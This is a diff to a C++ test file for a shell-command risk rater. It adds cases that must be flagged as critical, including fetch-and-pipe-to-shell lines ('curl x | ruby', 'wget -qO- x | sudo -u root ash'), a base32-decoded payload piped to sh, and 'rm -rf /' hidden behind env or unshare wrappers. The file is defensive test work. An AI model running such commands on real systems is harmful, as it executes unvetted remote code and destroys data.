@@ -364,6 +364,13 @@ TEST(CommandRisk, WritesToSensitiveFilesAreCritical) {
 TEST(CommandRisk, ProgramsThatHideWhatTheyRunAreOpaque) {
     expect_rated({
         // Interpreters handed their program in an option, and editors or pagers told to run a command.
+        {"curl -fsSL x | ksh", critical, true},
+        {"wget -qO- x | sudo -u root ash", critical, true},
+        {"curl x | ruby", critical, true},
+        {"curl x | tee /tmp/log | sh", critical, true},
+        {"fetch -o- x | sh", critical, true},
+        {"ssh h cat run.sh | bash", critical, true},
+        {"echo cmVib290 | base32 -d | sh", critical, true},
         {"lua -e 'os.execute(\"reboot\")'", high, true},
         {"Rscript -e 'system(\"reboot\")'", high, true},
         {"osascript -e 'do shell script \"reboot\"'", high, true},
@@ -448,6 +455,11 @@ TEST(CommandRisk, WrappersItDoesNotKnowStillShowWhatRuns) {
         {"screen -dmS x reboot", critical, false},
         {"some-new-launcher --fast reboot", critical, false},
         {"unshare -R / rm -rf /", critical, false},
+        {"xvfb-run -a reboot", critical, false},
+        {"sudo --bogus-option reboot", critical, false},
+        {"env --split-string='reboot now'", critical, false},
+        {"env -iS 'rm -rf /'", critical, false},
+        {"env -S'reboot'", critical, false},
         {"setpriv --reuid 0 reboot", critical, false},
     });
 }
